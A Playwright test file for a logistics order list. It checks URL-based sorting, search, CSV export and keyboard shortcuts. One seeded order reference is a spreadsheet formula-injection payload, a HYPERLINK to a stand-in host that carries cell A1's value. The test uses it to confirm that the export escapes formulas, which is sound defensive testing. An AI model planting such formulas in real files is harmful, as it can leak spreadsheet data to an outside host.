// The order list as a desk tool in the browser: its sort order in the address, the CSV export of
// the rows shown, and the keyboard.
import { readFileSync } from 'node:fs';

import type { Page } from '@playwright/test';
import Papa from 'papaparse';

import { rows, shownIds } from './orderRows';
import { expect, test } from './signedIn';
import type { SimulatorControl } from './support';

/**
 * Names a folder for screenshots. When it is not set, the screenshot steps are skipped and the
 * checks stay the same.
 */
const SHOTS = process.env.E2E_SHOTS;
const DESK = { width: 1280, height: 800 };

/**
 * Cutting the ISO text to 19 characters drops the milliseconds and the "Z", as in
 * "2030-01-31T08:00:00". The result is UTC time without a zone mark, and negative hours give a
 * time in the past.
 */
const hoursFromNow = (hours: number) => new Date(Date.now() + hours * 3600_000).toISOString().slice(0, 19);

/**
 * Begins with an equals sign, which a spreadsheet takes for a formula, and also holds quotes and a
 * comma, which CSV has to escape. One value thus tests both.
 */
const HOSTILE_REFERENCE = '=HYPERLINK("http://x.example/?"&A1,"Track")';

/** Four active orders in place of the seed's; B and D are due at the same time. */
async function placeOrders(sim: SimulatorControl) {
  // The order number follows from the id: 93001 becomes 1293001, the number the tests look for in
  // the details and the export. The pickup and delivery times go into the stops and the row alike,
  // so the two agree.
  const order = (
    id: number,
    reference: string,
    pickup: number,
    delivery: number,
    miles: number,
    status: number,
  ) => ({
    OrderID: id,
    OrderNumber: 1200000 + id,
    ReferenceNumber1: reference,
    Status: status,
    Stops: [
      { City: 'Toledo', State: 'OH', ScheduledDateTime: hoursFromNow(pickup) },
      { City: 'Zürich', State: 'ZH', ScheduledDateTime: hoursFromNow(delivery) },
    ],
    row: {
      TotalDistance: miles,
      Pickup_DateTime: hoursFromNow(pickup),
      Delivery_DateTime: hoursFromNow(delivery),
    },
  });
  // A to D are 93001 to 93004. They are passed in by id, but the tests expect the service to list
  // them by pickup time: -5, -4, -3 and -1 hours, which is 93001, 93003, 93002, 93004. Changing
  // any number here changes the orders expected in the tests below.
  await sim.orders(
    [
      order(93001, HOSTILE_REFERENCE, -5, 30, 120, 1),
      order(93002, 'Dock "B", door 4', -3, 10, 800, 3),
      order(93003, 'Łódź-7', -4, 20, 45.5, 0),
      order(93004, '+1 555 0100', -1, 10, 300, 1),
    ],
    { replaceAll: true },
  );
}

async function chooseSort(page: Page, label: string) {
  await page.getByTestId('orders-sort').click();
  await page.getByText(label, { exact: true }).click();
}

/** The rows drawn as selected (only a selected row has a background of its own). */
const selectedId = (page: Page) =>
  rows(page).evaluateAll((els) =>
    els
      .filter((el) => (el as HTMLElement).style.backgroundColor !== '')
      .map((el) => Number(el.getAttribute('data-testid')!.replace('order-row-', ''))),
  );

test.describe('sort', () => {
  test('the sort order is in the address and survives a reload; the search works on the sorted rows', async ({
    page,
    sim,
    signedIn,
  }) => {
    void signedIn;
    await placeOrders(sim);
    await page.goto('/orders');
    expect(await shownIds(page)).toEqual([93001, 93003, 93002, 93004]);

    await chooseSort(page, 'Delivery time, earliest first');
    await expect(page).toHaveURL(/\/orders\?sort=delivery$/);
    // B and D are due together: they keep the service's order.
    await expect.poll(() => shownIds(page)).toEqual([93002, 93004, 93003, 93001]);

    // No sort is chosen again after this, so the delivery order has to come back by itself.
    await page.reload();
    await expect(page.getByTestId('orders-sort')).toContainText('Delivery ↑');
    await expect.poll(() => shownIds(page)).toEqual([93002, 93004, 93003, 93001]);

    await chooseSort(page, 'Miles, most first');
    await expect(page).toHaveURL(/\/orders\?sort=miles-desc$/);
    await page.getByTestId('orders-search').fill('toledo');
    // Toledo is the pickup city of all four orders, so the search removes none and the order by
    // miles stays visible: 800, 300, 120, 45.5.
    await expect.poll(() => shownIds(page)).toEqual([93002, 93004, 93001, 93003]);
    await page.getByTestId('orders-search').fill('dock');
    await expect.poll(() => shownIds(page)).toEqual([93002]);

    await chooseSort(page, 'Pickup time, as sent');
    // Choosing the default order removes the parameter instead of writing a value for it.
    await expect(page).toHaveURL(/\/orders$/);
  });

  test('an unknown sort in the address shows the service order', async ({ page, sim, signedIn }) => {
    void signedIn;
    await placeOrders(sim);
    await page.goto('/orders?sort=price');
    expect(await shownIds(page)).toEqual([93001, 93003, 93002, 93004]);
    await expect(page.getByTestId('orders-sort')).toContainText('Pickup');
  });
});

test.describe('at desk size', () => {
  test.use({ viewport: DESK });

  test('the CSV export holds the rows shown, in their order, safe for spreadsheets', async ({
    page,
    sim,
    signedIn,
  }) => {
    void signedIn;
    await placeOrders(sim);
    await page.goto('/orders?sort=miles');
    // "En Route" and "En Route to Pickup": all but the scheduled "Łódź-7".
    await page.getByTestId('orders-search').fill('route');
    await expect.poll(() => shownIds(page)).toEqual([93001, 93004, 93002]);

    const download = page.waitForEvent('download');
    await page.getByRole('button', { name: 'Export orders as CSV' }).click();
    const file = await download;
    expect(file.suggestedFilename()).toMatch(/^corvane-orders-\d{4}-\d{2}-\d{2}\.csv$/);
    const text = readFileSync((await file.path())!, 'utf8');
    expect(text.charCodeAt(0)).toBe(0xfeff);
    const cells = Papa.parse<string[]>(text.slice(1)).data;
    expect(cells[0]).toEqual([
      'Reference',
      'Pro #',
      'Status',
      'Pickup City',
      'Pickup Time (America/Detroit)',
      'Delivery City',
      'Delivery Time (America/Detroit)',
      'Miles',
      'Arrival (America/Detroit)',
      'Arrival Basis',
    ]);
    expect(cells.slice(1).map((c) => [c[0], c[1], c[7]])).toEqual([
      [`'${HOSTILE_REFERENCE}`, '1293001', '120'],
      ["'+1 555 0100", '1293004', '300'],
      ['Dock "B", door 4', '1293002', '800'],
    ]);
    expect(cells[1][3]).toContain('Toledo');
    expect(cells[1][5]).toContain('Zürich');
    expect(cells[1][4]).toMatch(/^\d\d\/\d\d\/\d{4} \d\d:\d\d$/);
  });

  test('the arrow keys move the selection and the details follow; "/" goes to the search, where it types', async ({
    page,
    sim,
    signedIn,
  }) => {
    void signedIn;
    await placeOrders(sim);
    await page.goto('/orders');
    await expect.poll(() => shownIds(page)).toEqual([93001, 93003, 93002, 93004]);

    await page.keyboard.press('ArrowDown');
    await expect.poll(() => selectedId(page)).toEqual([93001]);
    await expect(page.getByTestId('order-reference')).toContainText('1293001');
    await page.keyboard.press('ArrowDown');
    await page.keyboard.press('ArrowDown');
    await expect.poll(() => selectedId(page)).toEqual([93002]);
    await expect(page.getByTestId('order-reference')).toContainText('1293002');
    await page.keyboard.press('ArrowUp');
    await expect.poll(() => selectedId(page)).toEqual([93003]);

    // The bell's dialog closes with Escape.
    await page.getByRole('button', { name: 'Order notifications' }).click();
    await expect(page.getByTestId('order-notifications')).toBeVisible();
    await page.keyboard.press('ArrowDown');
    await page.keyboard.press('Escape');
    await expect(page.getByTestId('order-notifications')).toHaveCount(0);
    await expect.poll(() => selectedId(page)).toEqual([93003]);

    await page.keyboard.press('/');
    const search = page.getByTestId('orders-search');
    await expect(search).toBeFocused();
    await expect(search).toHaveValue('');
    await page.keyboard.type('a/b?');
    await expect(search).toHaveValue('a/b?');
    await expect(page.getByTestId('shortcut-list')).toHaveCount(0);
    // Arrows in the field move its caret, not the selection.
    await page.keyboard.press('ArrowUp');
    await page.keyboard.press('ArrowDown');
    await expect(search).toHaveValue('a/b?');
    await search.fill('');
    await expect.poll(() => selectedId(page)).toEqual([93003]);
    await expect(page.getByTestId('order-reference')).toContainText('1293003');
  });

  for (const colorScheme of ['light', 'dark'] as const) {
    test(`"?" lists the keys and Escape closes the list (${colorScheme})`, async ({
      page,
      sim,
      signedIn,
    }) => {
      void signedIn;
      await page.emulateMedia({ colorScheme });
      await placeOrders(sim);
      await page.goto('/orders?sort=delivery-desc');
      await expect.poll(() => shownIds(page)).toEqual([93001, 93003, 93002, 93004]);
      await page.keyboard.press('ArrowDown');
      await expect(page.getByTestId('order-reference')).toBeVisible();
      if (SHOTS) await page.screenshot({ path: `${SHOTS}/sorted-desk-${colorScheme}.png` });

      await page.keyboard.press('?');
      const list = page.getByTestId('shortcut-list');
      await expect(list).toBeVisible();
      await expect(list).toContainText('Search the orders');
      await expect(list).not.toContainText('Open the selected order');
      if (SHOTS) await page.screenshot({ path: `${SHOTS}/shortcuts-desk-${colorScheme}.png` });
      // A dialog to assistive technology; the keyboard is on its Close, and Tab keeps it there.
      const close = page
        .getByRole('dialog', { name: 'Keyboard Shortcuts' })
        .getByRole('button', { name: 'Close' });
      await expect(close).toBeFocused();
      await page.keyboard.press('Tab');
      await expect(close).toBeFocused();
      // The list behind stays as it was while the dialog is open.
      await page.keyboard.press('ArrowDown');
      await page.keyboard.press('Escape');
      await expect(list).toHaveCount(0);
      await expect.poll(() => selectedId(page)).toEqual([93001]);
      // The focus is back on the row it left.
      await expect(page.getByTestId('order-row-93001')).toBeFocused();
    });
  }
});

test('on a phone the arrow keys move the selection and Enter opens it', async ({ page, sim, signedIn }) => {
  void signedIn;
  await placeOrders(sim);
  await page.goto('/orders?sort=status');
  // By status the orders are 0, 1, 1, 3. The tied 93001 and 93004 keep the service's order, so two
  // presses of the arrow key end on 93001.
  await expect.poll(() => shownIds(page)).toEqual([93003, 93001, 93004, 93002]);
  await page.keyboard.press('ArrowDown');
  await page.keyboard.press('ArrowDown');
  await expect.poll(() => selectedId(page)).toEqual([93001]);
  // The address is still the list's: on a phone the arrows only move the mark, and the details
  // open with Enter.
  await expect(page).toHaveURL(/\/orders\?sort=status$/);
  if (SHOTS) await page.screenshot({ path: `${SHOTS}/sorted-phone.png` });
  await page.keyboard.press('Enter');
  await expect(page).toHaveURL(/\/orders\/93001$/);
  await expect(page.getByTestId('order-reference')).toContainText('1293001');
  await page.keyboard.press('?');
  await expect(page.getByTestId('shortcut-list')).toHaveCount(0);
  await page.goBack();
  // Coming back from the details, the list must still have the same row selected, so the customer
  // can go on from there.
  await expect.poll(() => selectedId(page)).toEqual([93001]);
});
